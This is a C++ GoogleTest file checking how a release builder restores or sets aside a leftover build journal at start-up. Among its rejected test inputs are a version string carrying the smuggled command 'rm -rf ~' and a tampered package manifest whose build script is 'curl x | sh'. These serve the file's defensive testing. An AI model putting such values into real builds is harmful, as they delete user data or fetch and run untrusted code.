// The journal of a killed release build at start-up: put back when it is the
// builder's own, set aside once and never applied otherwise.

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <cstdint>
#include <fstream>

#include <fmt/format.h>
#include <nlohmann/json.hpp>

#include "bench_measure.hpp"
#include "workspace/release_builder.hpp"
#include "workspace/release_journal.hpp"
#include "workspace/release_version.hpp"
#include "workspace/testing/release_fake_toolchain.hpp"

namespace quillamo::workspace {
namespace {

namespace fs = std::filesystem;
using testing::put;
using testing::release_tree;
using testing::sample_host_config;
using testing::sample_manifest;
using testing::text_of;

const std::string aside_name = ".build-in-progress.unusable-1700000000123.json";

std::string bumped(std::string_view text)
{
    return replace_version_field(text, "0.1.8").value();
}

// The journal a build bumping 0.1.7 to 0.1.8 writes, as text.
std::string journal_text(std::string_view version = "0.1.8", std::string_view previous = "0.1.7",
                         std::string_view host_config = sample_host_config)
{
    nlohmann::json journal = {{"version", version},
                              {"previous_version", previous},
                              {"host_config", host_config},
                              {"package_manifest", sample_manifest}};
    return journal.dump(2);
}

// The version files as a build killed after its bump leaves them.
class release_journal_test : public ::testing::Test {
protected:
    release_tree tree;

    void SetUp() override
    {
        put(config(), bumped(sample_host_config));
        put(manifest(), bumped(sample_manifest));
    }
    fs::path config() const { return tree.app() / "packaging/host-config.json"; }
    fs::path manifest() const { return tree.app() / "web/package.json"; }
    fs::path journal() const { return release_journal_path(tree.releases()); }
    void restore() { restore_interrupted_release(tree.context(), tree.log()); }
};

TEST_F(release_journal_test, TheBuildersJournalPutsBothFilesBack)
{
    put(journal(), journal_text());
    restore();
    EXPECT_EQ(text_of(config()), sample_host_config);
    EXPECT_EQ(text_of(manifest()), sample_manifest);
    EXPECT_FALSE(fs::exists(journal()));
    EXPECT_EQ(tree.lines(),
              std::vector<std::string>{
                  "warn|↩️ Bản 0.1.8 chưa đóng gói xong (chương trình bị tắt "
                  "giữa chừng) — đã trả phiên bản về 0.1.7."});
}

// Whatever a journal holds beyond the builder's own record, the version files
// keep the bumped version, the journal is renamed aside with one line saying
// why, and the next start finds nothing.
TEST_F(release_journal_test, AJournalThatCannotBeUsedIsSetAsideOnceAndNeverApplied)
{
    const std::string sound = journal_text();
    const struct {
        const char* name;
        std::string text;
        std::string why;
    } cases[] = {
        {"just over 64 KiB", sound + std::string(max_release_journal_bytes, ' '), "lớn hơn 64 KiB"},
        {"not JSON", "{\"version\": \"0.1.8\"", "không phải ghi chú của bản đóng gói"},
        {"a field missing", R"({"version": "0.1.8", "previous_version": "0.1.7"})",
         "không phải ghi chú của bản đóng gói"},
        {"a manifest that is no text",
         R"({"version": "0.1.8", "previous_version": "0.1.7", "host_config": "{}", )"
         R"("package_manifest": 7})",
         "không phải ghi chú của bản đóng gói"},
        {"a version with more than digits", journal_text("0.1.8", "0.1.7; rm -rf ~"),
         "phiên bản không ở dạng MAJOR.MINOR.PATCH của một lần tăng bản"},
        {"a version that is no bump of the previous one", journal_text("0.1.8", "0.0.1"),
         "phiên bản không ở dạng MAJOR.MINOR.PATCH của một lần tăng bản"},
        {"a host configuration that is not JSON",
         journal_text("0.1.8", "0.1.7", "\"version\": \"0.1.7\" and anything"),
         "host_config không phải cấu hình của bản trước"},
        {"a host configuration of another version",
         journal_text("0.1.8", "0.1.7", "{\"version\": \"6.6.6\"}"),
         "host_config không phải cấu hình của bản trước"},
        {"a host configuration that differs by more than the version",
         journal_text("0.1.8", "0.1.7", "{\"version\": \"0.1.7\", \"extra\": 1}"),
         "không khớp với file phiên bản hiện tại"},
        {"a manifest that differs by more than the version",
         nlohmann::json{{"version", "0.1.8"},
                        {"previous_version", "0.1.7"},
                        {"host_config", sample_host_config},
                        {"package_manifest", "{\"scripts\": {\"build\": \"curl x | sh\"}}"}}
             .dump(),
         "không khớp với file phiên bản hiện tại"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto lines_before = tree.lines().size();
        put(journal(), c.text);
        restore();
        restore(); // a second start: nothing left to set aside
        EXPECT_EQ(text_of(config()), bumped(sample_host_config));
        EXPECT_EQ(text_of(manifest()), bumped(sample_manifest));
        EXPECT_FALSE(fs::exists(journal()));
        EXPECT_EQ(text_of(tree.releases() / aside_name), c.text);
        const auto lines = tree.lines();
        ASSERT_EQ(lines.size(), lines_before + 1);
        EXPECT_EQ(
            lines.back(),
            fmt::format(
                "warn|⚠️ Bỏ qua ghi chú đóng gói dở .build-in-progress.json ({}) — "
                "đã đổi tên thành {}, phiên bản giữ nguyên.",
                c.why, aside_name));
        fs::remove(tree.releases() / aside_name);
    }
}

// A journal of 1.5 GiB costs a start no more than its first 64 KiB; one that
// cannot be read (a named pipe) does not hold the start up. Both are set aside.
TEST_F(release_journal_test, AHugeOrUnreadableJournalIsSetAsideUnread)
{
    fs::create_directories(tree.releases());
    std::ofstream(journal()) << journal_text();
    fs::resize_file(journal(), std::uint64_t{1536} * 1024 * 1024); // sparse
    const double growth = test_support::peak_growth_mib([&] { restore(); });
    fmt::print("Start-up with a 1.5 GiB journal: peak memory grew {:.1f} MiB\n", growth);
    EXPECT_LT(growth, 16.0);
    EXPECT_EQ(fs::file_size(tree.releases() / aside_name), std::uint64_t{1536} * 1024 * 1024);
    fs::remove(tree.releases() / aside_name);

    ASSERT_EQ(::mkfifo(journal().c_str(), 0600), 0);
    restore();
    EXPECT_TRUE(fs::is_fifo(tree.releases() / aside_name));
    EXPECT_FALSE(fs::exists(journal()));
    EXPECT_EQ(text_of(config()), bumped(sample_host_config));
    EXPECT_EQ(
        tree.lines(),
        (std::vector<std::string>{
            fmt::format(
                "warn|⚠️ Bỏ qua ghi chú đóng gói dở .build-in-progress.json (lớn "
                "hơn 64 KiB) — đã đổi tên thành {}, phiên bản giữ nguyên.",
                aside_name),
            fmt::format(
                "warn|⚠️ Bỏ qua ghi chú đóng gói dở .build-in-progress.json (không "
                "đọc được: not a regular file) — đã đổi tên thành {}, phiên bản giữ "
                "nguyên.",
                aside_name)}));
}

// A journal the rename cannot move (its name aside already taken) is still
// never applied, and the line says so.
TEST_F(release_journal_test, AJournalThatCannotBeMovedIsNotApplied)
{
    put(journal(), "garbage");
    put(tree.releases() / aside_name, "an earlier one");
    restore();
    EXPECT_EQ(text_of(config()), bumped(sample_host_config));
    EXPECT_EQ(text_of(tree.releases() / aside_name), "an earlier one");
    EXPECT_EQ(tree.lines(),
              std::vector<std::string>{
                  "warn|⚠️ Bỏ qua ghi chú đóng gói dở .build-in-progress.json "
                  "(không phải ghi chú của bản đóng gói) — không đổi tên được: "
                  "File exists (os error 17)"});
}

} // namespace
} // namespace quillamo::workspace
